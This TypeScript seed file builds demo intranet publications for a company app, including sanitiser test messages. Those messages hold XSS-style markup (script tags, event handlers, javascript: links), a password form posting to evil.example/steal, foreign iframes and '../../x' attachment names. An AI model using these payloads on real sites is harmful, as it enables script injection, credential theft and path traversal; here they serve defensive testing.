/*
 * Builds the demo company's categories, publications and stored files from a single point in time.
 * Each kind has a builder that returns short drafts; `seedCatalogue` puts these in timeline order,
 * derives dates from the position and fills in the shared defaults. `seedFiles` then walks the
 * finished publications and registers files under the paths they name, while attachments are
 * listed there by hand, so their paths have to be spelled alike in both places. It also changes
 * the publications, replacing the `weight` of their attachments, which is why it has to work on
 * the same objects that are returned.
 */
import { BRIGHTFOLK_COMPANY_ID } from '../companies.js';
import { csv, pdf, picture, text, type StoredFile } from '../files/store.js';
import { NEWS, NEWS_EN, type NewsItem } from './texts.js';
import { seedSurveys, surveyFiles } from './surveys.js';
import { PUBLICATION_KIND, type FileResource, type GalleryImage, type PublicationCategory, type QuestionnaireQuestion, type StoredPublication } from './types.js';

// The publications of the demo company: every kind, with pictures, galleries, videos, files,
// linked contents, long and hostile bodies, a second language and one that is no longer there.

const COMPANY = BRIGHTFOLK_COMPANY_ID;
const HOUR_MS = 60 * 60 * 1000;

/** Identifiers of the publications that tests and screens refer to. */
export const NOTABLE = Object.freeze({
  galleryMessage: 101,
  attachmentsMessage: 102,
  linkedMessage: 103,
  videoMessage: 104,
  longMessage: 105,
  englishMessage: 106,
  translatedMessage: 107,
  zoomableMessage: 108,
  hostileScriptMessage: 110,
  hostileLinksMessage: 111,
  hostileFramesMessage: 112,
  hostileStylesMessage: 113,
  hostileFileNameMessage: 114,
  unavailableMessage: 150,
  questionnaire: 201,
  survey: 401,
  anonymousSurvey: 402,
  knowledgePill: 301,
} as const);

export const CATEGORY_IDS = Object.freeze({ news: 1, people: 2, health: 3, training: 4, culture: 5, it: 6, knowledge: 7, surveys: 8 } as const);

function seedCategories(): PublicationCategory[] {
  const c = (id: number, es: string, en: string, color: number): PublicationCategory => ({
    id,
    companyId: COMPANY,
    names: { es, en, ca_ES: es },
    color,
    imageURL: `/files/categories/${id}.png`,
  });
  return [
    c(CATEGORY_IDS.news, 'Noticias', 'News', 0x009cdd),
    c(CATEGORY_IDS.people, 'Personas', 'People', 0xe8437b),
    c(CATEGORY_IDS.health, 'Salud y bienestar', 'Health and wellbeing', 0x43a047),
    c(CATEGORY_IDS.training, 'Formación', 'Training', 0xf4a100),
    c(CATEGORY_IDS.culture, 'Cultura y ocio', 'Culture and leisure', 0x8e44ad),
    c(CATEGORY_IDS.it, 'Sistemas', 'IT', 0x546e7a),
    c(CATEGORY_IDS.knowledge, 'Guías', 'Guides', 0x00897b),
    c(CATEGORY_IDS.surveys, 'Tu opinión', 'Your opinion', 0xd84315),
  ];
}

/**
 * Items go in as HTML with no escaping, so a literal '<' or '&' in a text has to be written as an
 * entity. ['a', 'b'] gives '<p>a</p><p>b</p>', and an empty list gives an empty string.
 */
const paragraphs = (items: readonly string[]) => items.map((p) => `<p>${p}</p>`).join('');

interface Draft extends Partial<StoredPublication> {
  id: number;
  kind: StoredPublication['kind'];
  title: string;
  text: string;
  categoryId: number;
}

/**
 * Image ids are the publication's id times ten plus the order, 1011 to 1015 for publication 101,
 * so they stay distinct within a gallery and between galleries while orders stay below ten.
 */
function gallery(publicationId: number): { images: GalleryImage[] } {
  // Listed out of order on purpose: the app sorts by `order`.
  const orders = [5, 1, 3, 2, 4];
  // Indexed by order, not by place in `orders`: the first image listed has order 5 and takes
  // notes[4], 'Cena de clausura'. A sixth order needs a sixth note, or its `note` is undefined.
  const notes = ['La llegada al auditorio', 'Apertura de la convención', 'Mesa redonda de equipos', 'El equipo de Valencia', 'Cena de clausura'];
  return {
    images: orders.map((order) => ({
      order,
      thumbnail: { url: `/files/gallery/${publicationId}/${order}-thumb.png` },
      image: { id: publicationId * 10 + order, url: `/files/gallery/${publicationId}/${order}.png`, mimetype: 'image/png', nameWithExtension: `convencion-${order}.png` },
      footnotes: { es: { note: notes[order - 1]! }, en: { note: `Convention picture ${order}` } },
    })),
  };
}

/**
 * `path` decides the address and `name` only the file name given to the app, so the two may differ
 * freely: 'escape.pdf' is offered as '../../x.pdf'. The weight of 0 holds until `seedFiles` swaps
 * the property for a getter that measures the file.
 */
function attachment(id: number, path: string, name: string, extension: string, mimetype: string): FileResource {
  return { id, url: `/files/attachments/${path}`, mimetype, name, extension, nameWithExtension: `${name}${extension}`, weight: 0 };
}

/**
 * Branching paths held as a flat list: an answer names the next question by id, and a question
 * without answers ends the path. 'En coche' (20111) leads to 2012, and from there 'Prefiero ir por
 * mi cuenta' (20122) leads to 2016, an end. An answer's id is its question's id times ten plus its
 * order. Each seeding hands out these same objects, so a change made in place would show in later
 * catalogues too.
 */
const QUESTIONNAIRE_201: QuestionnaireQuestion[] = [
  {
    id: 2011,
    title: '¿Cómo vienes a trabajar?',
    text: '<p>Queremos mejorar la movilidad a la oficina. Cuéntanos cómo vienes normalmente.</p>',
    answers: [
      { id: 20111, text: 'En coche', order: 1, linkedQuestion: 2012 },
      { id: 20112, text: 'En transporte público', order: 2, linkedQuestion: 2013 },
      { id: 20113, text: 'Andando o en bicicleta', order: 3, linkedQuestion: 2014 },
    ],
  },
  {
    id: 2012,
    title: '¿Compartirías coche con compañeros?',
    text: '<p>Estamos estudiando plazas de aparcamiento reservadas para coche compartido.</p>',
    answers: [
      { id: 20121, text: 'Sí, me interesa', order: 1, linkedQuestion: 2015 },
      { id: 20122, text: 'Prefiero ir por mi cuenta', order: 2, linkedQuestion: 2016 },
    ],
  },
  {
    id: 2013,
    title: '¿Te ayudaría un abono de transporte?',
    text: '<p>La empresa podría pagar parte del abono mensual.</p>',
    answers: [
      { id: 20131, text: 'Sí, mucho', order: 1, linkedQuestion: 2015 },
      { id: 20132, text: 'No lo necesito', order: 2, linkedQuestion: 2016 },
    ],
  },
  {
    id: 2014,
    title: '¡Genial!',
    text: '<p>¿Usarías un aparcamiento de bicicletas cubierto con duchas?</p>',
    answers: [
      { id: 20141, text: 'Sí', order: 1, linkedQuestion: 2015 },
      { id: 20142, text: 'No', order: 2, linkedQuestion: 2016 },
    ],
  },
  { id: 2015, title: '¡Gracias por tu respuesta!', text: '<p>Te avisaremos cuando pongamos en marcha la medida.</p>', answers: [] },
  { id: 2016, title: 'Gracias', text: '<p>Tu opinión nos ayuda a decidir.</p>', answers: [] },
];

/**
 * Builds one question with two endings. With base 2020 the question is 2021, its answers are 20211
 * and 20212, and they lead to the endings 2022 and 2023. Callers pass the publication's id times
 * ten as base, which keeps the ids of one questionnaire apart from the next one's and from 2011 to
 * 2016.
 */
function shortQuestionnaire(base: number, title: string, question: string, yes: string, no: string): QuestionnaireQuestion[] {
  return [
    {
      id: base + 1,
      title,
      text: `<p>${question}</p>`,
      answers: [
        { id: base * 10 + 11, text: yes, order: 1, linkedQuestion: base + 2 },
        { id: base * 10 + 12, text: no, order: 2, linkedQuestion: base + 3 },
      ],
    },
    { id: base + 2, title: '¡Gracias!', text: '<p>Hemos guardado tu respuesta.</p>', answers: [] },
    { id: base + 3, title: 'Entendido', text: '<p>Gracias por contárnoslo.</p>', answers: [] },
  ];
}

/**
 * The order of this list matters to `seedCatalogue`, which cuts it by position: entries 0 to 6
 * open the timeline, and the rest follow after one publication of each other kind. Inserting a
 * message among the first seven pushes the seventh out of that opening group.
 */
function notableMessages(): Draft[] {
  const { news, people, culture, it, training } = CATEGORY_IDS;
  // Bodies are stored as written, with scripts and event handlers left in where an entry has them,
  // so code that shows a publication has to expect such markup.
  return [
    {
      id: NOTABLE.galleryMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: culture,
      title: 'Así fue la convención anual',
      text: paragraphs(['Más de 300 personas nos reunimos en Madrid para la convención anual.', 'Aquí tienes algunas fotos de la jornada.']),
      imageURL: '/files/pictures/convention.png', allowImageZooming: true, gallery: gallery(NOTABLE.galleryMessage),
    },
    {
      id: NOTABLE.attachmentsMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: people,
      title: 'Documentación del plan de beneficios',
      text: paragraphs(['Adjuntamos la guía del plan de beneficios, el plano de la nueva oficina, la tabla de importes y las instrucciones de alta.']),
      imageURL: '/files/pictures/benefits.png',
      resources: [
        attachment(1021, 'benefits-guide.pdf', 'Guía de beneficios 2026', '.pdf', 'application/pdf'),
        attachment(1022, 'office-map.png', 'Plano de la oficina', '.png', 'image/png'),
        attachment(1023, 'amounts.csv', 'Tabla de importes', '.csv', 'text/csv'),
        attachment(1024, 'instructions.txt', 'Instrucciones de alta', '.txt', 'text/plain'),
      ],
    },
    {
      id: NOTABLE.linkedMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: news,
      title: 'Todo sobre el plan de movilidad',
      text: paragraphs(['Reunimos en un solo lugar las publicaciones del plan de movilidad sostenible.']),
      imageURL: '/files/pictures/mobility.png',
      linked: [
        { kind: PUBLICATION_KIND.MESSAGE, id: NOTABLE.videoMessage },
        { kind: PUBLICATION_KIND.KNOWLEDGE_PILL, id: NOTABLE.knowledgePill },
        { kind: PUBLICATION_KIND.QUESTIONNAIRE, id: NOTABLE.questionnaire },
        { kind: PUBLICATION_KIND.SURVEY, id: NOTABLE.survey },
        { kind: PUBLICATION_KIND.MESSAGE, id: NOTABLE.unavailableMessage },
      ],
    },
    {
      id: NOTABLE.videoMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: news,
      title: 'Mensaje de la directora general',
      text: paragraphs(['Nuestra directora general repasa el año y los retos que vienen.']),
      youtubeURL: 'https://www.youtube.com/watch?v=aqz-KE-bpKQ&t=12s',
    },
    {
      id: NOTABLE.longMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: people,
      title: 'Guía completa de vacaciones y permisos',
      text: [
        '<h2>Vacaciones</h2>',
        '<p>Cada persona dispone de <strong>23 días laborables</strong> de vacaciones al año. Puedes pedirlas desde la sección de <em>Vacaciones</em> de la app.</p>',
        '<ul><li>Pide tus vacaciones con al menos 15 días de antelación.</li><li>Puedes partirlas en tantos periodos como quieras.</li><li>Los días no disfrutados caducan el 31 de enero.</li></ul>',
        '<h2>Permisos retribuidos</h2>',
        '<table><thead><tr><th>Motivo</th><th>Días</th></tr></thead><tbody>',
        '<tr><td>Matrimonio</td><td>15</td></tr><tr><td>Nacimiento</td><td>Según ley</td></tr><tr><td>Mudanza</td><td>1</td></tr><tr><td>Cuidado de familiares</td><td>5</td></tr>',
        '</tbody></table>',
        '<ol><li>Entra en la app.</li><li>Elige el motivo.</li><li>Adjunta el justificante.</li></ol>',
        '<p>Más información en el <a href="https://www.brightfolk.example/portal/vacaciones">portal del empleado</a> o escribiendo a <a href="mailto:personas@brightfolk.example">personas@brightfolk.example</a>. También puedes llamar al <a href="tel:+34910000000">910 000 000</a>.</p>',
        ...Array.from({ length: 6 }, (_, i) => `<p>Apartado ${i + 1}: las solicitudes se revisan en un plazo de dos días laborables, y recibirás un aviso en la app en cuanto tu responsable las apruebe o rechace.</p>`),
      ].join(''),
      externalURL: 'https://www.brightfolk.example/portal/vacaciones', moreInfoLabel: 'Ir al portal',
    },
    {
      id: NOTABLE.englishMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: news, language: 'en',
      title: 'Our new international mobility programme',
      text: paragraphs(['Colleagues can now spend up to three months working from another Brightfolk office.', 'Applications open on the first of next month.']),
      imageURL: '/files/pictures/international.png',
    },
    {
      id: NOTABLE.translatedMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: news,
      title: 'Brightfolk cumple 20 años',
      text: paragraphs(['Este año celebramos nuestro vigésimo aniversario. ¡Gracias por formar parte de esta historia!']),
      translations: {
        en: { title: 'Brightfolk turns 20', text: paragraphs(['This year we celebrate our twentieth anniversary. Thank you for being part of this story!']) },
        ca_ES: { title: 'Brightfolk fa 20 anys', text: paragraphs(["Enguany celebrem el nostre vintè aniversari. Gràcies per formar part d'aquesta història!"]) },
      },
      imageURL: '/files/pictures/anniversary.png',
    },
    {
      id: NOTABLE.zoomableMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: training,
      title: 'Mapa de las salas de formación',
      text: paragraphs(['Abre el plano para ver dónde está cada sala. Puedes ampliarlo con dos dedos.']),
      imageURL: '/files/pictures/rooms-map.png', allowImageZooming: true,
    },
    {
      id: NOTABLE.hostileScriptMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: it,
      title: 'Prueba de seguridad: <b onmouseover="window.__hostile=1">scripts</b>',
      text: '<p>Este texto contiene código que nunca debe ejecutarse.</p><script>window.__hostile = 1</script>' +
        '<img src="x" onerror="window.__hostile=1"><p onclick="window.__hostile=1">Pulsa este párrafo.</p>' +
        '<svg onload="window.__hostile=1"><circle r="4"/></svg><object data="javascript:window.__hostile=1"></object>',
    },
    {
      id: NOTABLE.hostileLinksMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: it,
      title: 'Prueba de seguridad: enlaces',
      text: '<p><a href="javascript:window.__hostile=1">Enlace con javascript</a></p>' +
        '<p><a href="JaVaScRiPt:window.__hostile=1">Otro enlace</a> y <a href="data:text/html,<script>window.__hostile=1</script>">un enlace de datos</a>.</p>' +
        '<p><a href="https://www.brightfolk.example/seguridad" onclick="window.__hostile=1">Un enlace bueno</a></p>' +
        '<form action="https://evil.example/steal"><input name="password"><button>Enviar</button></form>',
    },
    {
      id: NOTABLE.hostileFramesMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: it,
      title: 'Prueba de seguridad: marcos',
      text: '<p>Un vídeo permitido:</p><iframe src="https://www.youtube.com/embed/aqz-KE-bpKQ" width="560" height="315"></iframe>' +
        '<p>Marcos de otros sitios:</p><iframe src="https://evil.example/frame"></iframe>' +
        '<iframe src="http://www.youtube.com/embed/aqz-KE-bpKQ"></iframe><iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>' +
        '<embed src="https://evil.example/movie.swf">',
    },
    {
      id: NOTABLE.hostileStylesMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: it,
      title: 'Prueba de seguridad: estilos',
      text: '<style>body{display:none}</style><div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">Capa encima de todo</div>' +
        '<p style="margin-top:-500px">Margen negativo</p><p style="background-image:url(https://evil.example/track.png)">Fondo remoto</p>' +
        '<p style="color:#c00;font-weight:bold">Texto en rojo y negrita, que sí se permite.</p>',
    },
    {
      id: NOTABLE.hostileFileNameMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: it,
      title: 'Prueba de seguridad: nombres de archivo',
      text: paragraphs(['Los adjuntos de este mensaje tienen nombres que intentan salir de su carpeta.']),
      resources: [
        attachment(1141, 'escape.pdf', '../../x', '.pdf', 'application/pdf'),
        attachment(1142, 'slash.txt', 'a/b', '.txt', 'text/plain'),
      ],
    },
    {
      id: NOTABLE.unavailableMessage, kind: PUBLICATION_KIND.MESSAGE, categoryId: news, unavailable: true,
      title: 'Horario especial de agosto',
      text: paragraphs(['Este mensaje ya no está disponible.']),
      imageURL: '/files/pictures/august.png',
    },
  ];
}

function questionnaires(): Draft[] {
  const { surveys } = CATEGORY_IDS;
  // The publication's own text is taken from the first question, so `questions` must hold at least
  // one. Comments and sharing are switched off here and override the defaults that `seedCatalogue`
  // would give. Without an `imageURL`, `seedFiles` adds no picture.
  const q = (id: number, title: string, questions: QuestionnaireQuestion[], imageURL?: string): Draft => ({
    id, kind: PUBLICATION_KIND.QUESTIONNAIRE, categoryId: surveys, title, text: questions[0]!.text, questions, imageURL,
    commentsEnabled: false, shareable: false,
  });
  return [
    q(NOTABLE.questionnaire, 'Plan de movilidad: ¿cómo vienes a trabajar?', QUESTIONNAIRE_201, '/files/pictures/commute.png'),
    q(202, 'Horario de verano', shortQuestionnaire(2020, 'Horario de verano', '¿Prefieres jornada intensiva en julio y agosto?', 'Sí', 'No')),
    q(203, 'Comida de Navidad', shortQuestionnaire(2030, 'Comida de Navidad', '¿Vendrás a la comida de Navidad?', 'Allí estaré', 'Esta vez no')),
    q(204, 'Espacios de la oficina', shortQuestionnaire(2040, 'Espacios', '¿Necesitamos más salas pequeñas de reunión?', 'Sí', 'No')),
    q(205, 'Boletín semanal', shortQuestionnaire(2050, 'Boletín', '¿Lees el boletín semanal?', 'Siempre', 'Casi nunca')),
    q(206, 'Formación', shortQuestionnaire(2060, 'Formación', '¿Te gustaría recibir formación en gestión del tiempo?', 'Sí', 'No')),
  ];
}

/**
 * Title and body pairs whose place sets the id, 301 to 310. Put new ones at the end: 301 is
 * `NOTABLE.knowledgePill` and 302 is in `UNREAD`, and an earlier insertion would hand those ids to
 * other texts.
 */
const PILLS: ReadonlyArray<[string, string]> = [
  ['Cómo pedir vacaciones desde la app', 'Entra en Vacaciones, elige las fechas y envía la solicitud. Tu responsable recibirá un aviso.'],
  ['Cómo registrar tu jornada', 'Pulsa Empezar al llegar y Terminar al salir. Puedes corregir un día desde su detalle.'],
  ['Dónde encontrar tus nóminas', 'Tus nóminas están en Documentos, ordenadas por mes.'],
  ['Uso de la tarjeta de empresa', 'La tarjeta de empresa se usa solo para gastos de viaje y representación.'],
  ['Protocolo de viajes', 'Reserva tus viajes con la agencia de la empresa con al menos una semana de antelación.'],
  ['Guía de bienvenida', 'Todo lo que necesitas en tu primer día: accesos, equipo, y a quién preguntar.'],
  ['Seguridad de la información', 'Bloquea tu ordenador al levantarte y no compartas tus contraseñas.'],
  ['Cómo solicitar un certificado', 'Pide tus certificados a Personas desde la sección de solicitudes.'],
  ['Plan de formación', 'Consulta el catálogo de cursos y solicita los que te interesen.'],
  ['Canal ético', 'Puedes comunicar de forma confidencial cualquier conducta contraria al código ético.'],
];

function pills(): Draft[] {
  // Every third pill has a picture: indexes 0, 3, 6 and 9 give pill-0, pill-3, pill-2 and pill-1.
  // The names differ for the first twelve pills; a thirteenth would bring pill-0 back.
  return PILLS.map(([title, body], index) => ({
    id: 301 + index,
    kind: PUBLICATION_KIND.KNOWLEDGE_PILL,
    categoryId: CATEGORY_IDS.knowledge,
    title,
    text: paragraphs([body]),
    imageURL: index % 3 === 0 ? `/files/pictures/pill-${index % 4}.png` : undefined,
  }));
}

function surveys(): Draft[] {
  // Steps come keyed by publication id. An id that the map does not hold leaves `survey`
  // undefined, and `seedFiles` then skips that publication when it adds survey files.
  const steps = seedSurveys();
  const s = (id: number, title: string, body: string, anonymous: boolean): Draft => ({
    survey: steps.get(id),
    id, kind: PUBLICATION_KIND.SURVEY, categoryId: CATEGORY_IDS.surveys, title, text: paragraphs([body]), anonymous,
    commentsEnabled: false, shareable: false, imageURL: id === NOTABLE.survey ? '/files/pictures/survey.png' : undefined,
  });
  return [
    s(NOTABLE.survey, 'Encuesta de clima laboral', 'Cuéntanos cómo te sientes en Brightfolk. Son solo cinco minutos.', false),
    s(NOTABLE.anonymousSurvey, 'Encuesta anónima de bienestar', 'Tus respuestas son anónimas: nadie sabrá quién ha respondido.', true),
    s(403, '¿Qué te parece la nueva app?', 'Queremos saber qué mejorarías.', false),
    s(404, 'Valoración de la convención', 'Ayúdanos a preparar la del año que viene.', false),
    s(405, 'Comedor: nuevos menús', 'Valora los menús del comedor renovado.', true),
  ];
}

function generalNews(): Draft[] {
  // Repeats numbers of `CATEGORY_IDS` for the news categories; the two have to agree, or an item
  // lands under another category.
  const ids = { news: 1, people: 2, health: 3, training: 4, culture: 5, it: 6 } as const;
  const draft = (item: NewsItem, id: number, language: 'es' | 'en', index: number): Draft => ({
    id,
    kind: PUBLICATION_KIND.MESSAGE,
    categoryId: ids[item.category],
    title: item.title,
    text: paragraphs(item.paragraphs),
    language,
    // About one in three carries a picture.
    imageURL: index % 3 === 0 ? `/files/pictures/news-${index % 8}.png` : undefined,
  });
  // Ids run on from 115 across both lists: with ten Spanish items the English ones would start at
  // 125. Together the lists have room for 35 items, since id 150 belongs to
  // `NOTABLE.unavailableMessage`. A longer Spanish list also shifts the English ids, and `UNREAD`
  // names 120 and 135. The English index is raised by one, so the third English item is the first
  // of them with a picture.
  return [
    ...NEWS.map((item, index) => draft(item, 115 + index, 'es', index)),
    ...NEWS_EN.map((item, index) => draft(item, 115 + NEWS.length + index, 'en', index + 1)),
  ];
}

/** Unread for everybody at the start: the newest few and some further down. */
const UNREAD = new Set<number>([101, 103, 104, 105, 201, 301, 401, 107, 120, 135, 302, 402]);

export interface Catalogue {
  categories: PublicationCategory[];
  publications: StoredPublication[];
  files: Map<string, StoredFile>;
}

export function seedCatalogue(now: number): Catalogue {
  // The order is the timeline's: the notable ones and one of each other kind on the first page,
  // the hostile ones on the second, then the rest interleaved by kind.
  const notable = notableMessages();
  const rest = generalNews();
  const others = [...questionnaires(), ...pills(), ...surveys()];
  // Removes the draft from `others` as well as returning it, so the loop below cannot add it
  // twice. The id has to be there: findIndex gives -1 for a miss, and splice would then take the
  // last draft instead.
  const take = (id: number) => others.splice(others.findIndex((d) => d.id === id), 1)[0]!;
  const ordered: Draft[] = [...notable.slice(0, 7), take(NOTABLE.questionnaire), take(NOTABLE.knowledgePill), take(NOTABLE.survey)];
  ordered.push(notable[7]!, ...notable.slice(8));
  let turn = 0;
  // While both lists last, two news items are followed by one of the others: turns 0 and 1 take
  // news, turn 2 takes questionnaire 202 and turn 5 takes 203. Each round removes exactly one
  // draft, so the loop ends.
  while (rest.length || others.length) {
    // When one list runs out the other fills the remaining turns. Both checks on length are
    // needed, as shift on an empty list would put undefined into the timeline.
    const fromOthers = others.length > 0 && (turn % 3 === 2 || rest.length === 0);
    ordered.push((fromOthers ? others.shift() : rest.shift())!);
    turn += 1;
  }

  const publications = ordered.map((draft, index): StoredPublication => {
    // Seven hours for each place, counted from one, so the first is already 7 hours old and the
    // tenth is 70. Nothing is dated at or after `now`, and no two publications share a publication
    // date.
    const publicationDate = now - (index + 1) * 7 * HOUR_MS;
    // A few were edited after they were published, which moves them up the timeline.
    const lastModifiedDate = index % 11 === 5 ? publicationDate + 3 * HOUR_MS : publicationDate;
    // The draft is spread last so that its own fields win, such as `language: 'en'` or
    // `commentsEnabled: false`. A key present with the value undefined wins as well, so a builder
    // must leave out a field whose default it wants. The copy is shallow: galleries and resources
    // stay the objects the builder made.
    return {
      companyId: COMPANY,
      language: 'es',
      commentsEnabled: true,
      totalComments: 0,
      shareable: true,
      readByDefault: !UNREAD.has(draft.id),
      publicationDate,
      lastModifiedDate,
      ...draft,
    };
  });

  return { categories: seedCategories(), publications, files: seedFiles(publications) };
}

function seedFiles(publications: StoredPublication[]): Map<string, StoredFile> {
  const files = new Map<string, StoredFile>();
  const add = ([path, file]: [string, StoredFile]) => files.set(path, file);
  let seed = 0;
  for (const publication of publications) {
    // `picture` puts '/files/' back in front, so it is cut off here to keep the key equal to
    // `imageURL`. The seed picks colours and shapes and moves on by one for each picture, so a
    // change in the timeline's order can change how pictures look.
    if (publication.imageURL) add(picture(publication.imageURL.slice('/files/'.length), COMPANY, seed++));
    for (const image of publication.gallery?.images ?? []) {
      // Orders 1 to 5 give seeds 3 to 7. Picture and thumbnail share the seed and the 3:2 shape,
      // so the small one shows the same scene at a quarter of the width.
      add(picture(image.image.url.slice('/files/'.length), COMPANY, image.order + 2, 960, 640));
      add(picture(image.thumbnail.url.slice('/files/'.length), COMPANY, image.order + 2, 240, 160));
    }
  }
  // One icon for each id in `CATEGORY_IDS`. A ninth category needs this limit raised, or its
  // `imageURL` has no file.
  for (let id = 1; id <= 8; id += 1) add(picture(`categories/${id}.png`, COMPANY, id, 96, 96));
  for (const publication of publications) {
    if (!publication.survey) continue;
    // `surveyFiles` takes a map by publication id, so each survey goes in as a map of one.
    // Anything it returns that is not a picture becomes a one-page PDF under its title, and
    // pictures carry on with the running seed.
    for (const file of surveyFiles(new Map([[publication.id, publication.survey]]))) {
      const path = file.url.slice('/files/'.length);
      add(file.kind === 'picture' ? picture(path, COMPANY, seed++) : pdf(path, COMPANY, file.title, ['Documento de la encuesta.']));
    }
  }

  // These paths have to match the ones given to `attachment` in `notableMessages`. The title and
  // lines leave out accents because `simplePdf` turns anything beyond ASCII into '?': 'Guía' would
  // print as 'Gu?a'.
  add(pdf('attachments/benefits-guide.pdf', COMPANY, 'Guia de beneficios 2026', [
    'Seguro medico para toda la familia.', 'Ticket restaurante de 11 euros por dia trabajado.', 'Ayuda de transporte.', 'Formacion de idiomas.',
  ]));
  add(picture('attachments/office-map.png', COMPANY, 3, 1200, 800));
  add(csv('attachments/amounts.csv', COMPANY, [['Beneficio', 'Importe mensual (EUR)'], ['Seguro medico', 45], ['Restaurante', 220], ['Transporte', 40]]));
  add(text('attachments/instructions.txt', COMPANY, 'Para darte de alta en el plan de beneficios, entra en el portal del empleado y sigue los pasos.\n'));
  add(pdf('attachments/escape.pdf', COMPANY, 'Nombre de archivo hostil', ['Este archivo se guarda solo con su nombre base.']));
  add(text('attachments/slash.txt', COMPANY, 'Un nombre con barra.\n'));

  // The real size, taken when first asked for: drawing every file at each seed would slow resets.
  for (const publication of publications) {
    for (const resource of publication.resources ?? []) {
      const file = files.get(resource.url);
      // The property stays enumerable, so JSON and object spreads read it and thereby build the
      // file; the store keeps the body, so later reads only take its length. A resource whose
      // address has no file reports 0. There is no setter, so assigning to `weight` throws in
      // module code.
      Object.defineProperty(resource, 'weight', { enumerable: true, get: () => file?.body().length ?? 0 });
    }
  }
  return files;
}
